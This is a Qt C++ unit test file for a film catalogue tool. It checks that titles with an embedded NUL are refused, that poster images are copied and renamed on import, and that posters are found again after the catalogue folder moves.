// NUL: a title holding one is refused as it is, not cut in two.
void TestImport::titleHoldingANulIsRefusedWhole()
{
    CatalogueDir dir;
    WriteFile(dir.File("titres.txt"),
              Utf16(QStringLiteral("Pa") + QChar(0) + QStringLiteral("ris\nAlien\nHeat\n"), true));
    const Outcome outcome = Filmorel(dir.Path(), {"import", "titres.txt"});
    QCOMPARE(outcome.code, 1);
    QVERIFY2(outcome.out.contains(QStringLiteral("\nligne 1 : ")), qPrintable(outcome.out));
    QVERIFY2(outcome.out.contains(QStringLiteral("1 lignes refusées")), qPrintable(outcome.out));
    QCOMPARE(SortedFilms(dir.Path()), (QStringList{New("alien").arg(dir.Path()), New("heat").arg(dir.Path())}));
}

void TestImport::postersAreCopiedIntoTheCatalogue()
{
    CatalogueDir dir;
    QTemporaryDir elsewhere;
    QVERIFY(QDir(dir.Path()).mkpath("liste/img") && QDir(dir.Path()).mkpath("affiches"));
    WriteFile(dir.File("liste/img/a.jpg"), "A");
    WriteFile(elsewhere.filePath("a.jpg"), "B");
    WriteFile(dir.File("affiches/a.jpg"), QString("déjà là").toUtf8());
    WriteFile(dir.File("liste/films.csv"), QStringLiteral("Titre;Affiche\nun;img/a.jpg\ndeux;%1\ntrois;img/b.jpg\n"
                                                          "quatre;img/a.jpg\n")
                                               .arg(elsewhere.filePath("a.jpg"))
                                               .toUtf8());
    const Outcome dry = Filmorel(dir.Path(), {"import", "--dry-run", "liste/films.csv"});
    QCOMPARE(dry.code, 0);
    QVERIFY(!QFile::exists(dir.File("affiches/a-2.jpg")));
    const Outcome outcome = Filmorel(dir.Path(), {"import", "liste/films.csv"});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    QVERIFY2(outcome.out.contains("ligne 4 : l'affiche « img/b.jpg » est introuvable : affiche par défaut"),
             qPrintable(outcome.out));
    QCOMPARE(ReadAll(dir.File("affiches/a.jpg")), QString("déjà là").toUtf8());
    QCOMPARE(ReadAll(dir.File("affiches/a-2.jpg")), QByteArray("A"));
    QCOMPARE(ReadAll(dir.File("affiches/a-3.jpg")), QByteArray("B"));
    QStringList posters;
    for (const QString &film : SortedFilms(dir.Path()))
        posters << film.section('|', 0, 1);
    QCOMPARE(posters, QStringList({"deux|" + dir.File("affiches/a-3.jpg"), "quatre|" + dir.File("affiches/a-2.jpg"),
                                   "trois|" + dir.File("image/logo.jpg"), "un|" + dir.File("affiches/a-2.jpg")}));
}

// A catalogue moved to another folder: a poster stored under the old
// folder is found under the new one's image/ or affiches/, and check says
// so as a note, nothing to mend.
void TestImport::movedCatalogueFindsItsPosters()
{
    CatalogueDir dir;
    QVERIFY(QDir(dir.Path()).mkpath("affiches"));
    WriteFile(dir.File("affiches/x.jpg"), "X");
    {
        const std::unique_ptr<Table> table = dir.Open();
        AddFilm(*table, {"x", "/ancien/dossier/affiches/x.jpg", "D", "", "?", "", "1", ""});
        AddFilm(*table, {"y", "/ancien/dossier/affiches/y.jpg", "D", "", "?", "", "1", ""});
    }
    const Outcome outcome = Filmorel(dir.Path(), {"check"});
    QVERIFY2(outcome.out.contains(QStringLiteral("Note : fiche 1, colonne Affiche : l'affiche "
                                                 "« /ancien/dossier/affiches/x.jpg » n'existe plus ; celle du même "
                                                 "nom dans le dossier du catalogue est montrée (« %1 »)")
                                      .arg(dir.File("affiches/x.jpg"))),
             qPrintable(outcome.out));
    // Only the poster found nowhere is a problem.
    QVERIFY2(outcome.out.contains("fiche 2, colonne Affiche : l'affiche « /ancien/dossier/affiches/y.jpg » est "
                                  "introuvable"),
             qPrintable(outcome.out));
    QVERIFY2(outcome.out.contains("\n1 problème trouvé"), qPrintable(outcome.out));
}

QTEST_GUILESS_MAIN(TestImport)
#include "tst_import.moc"
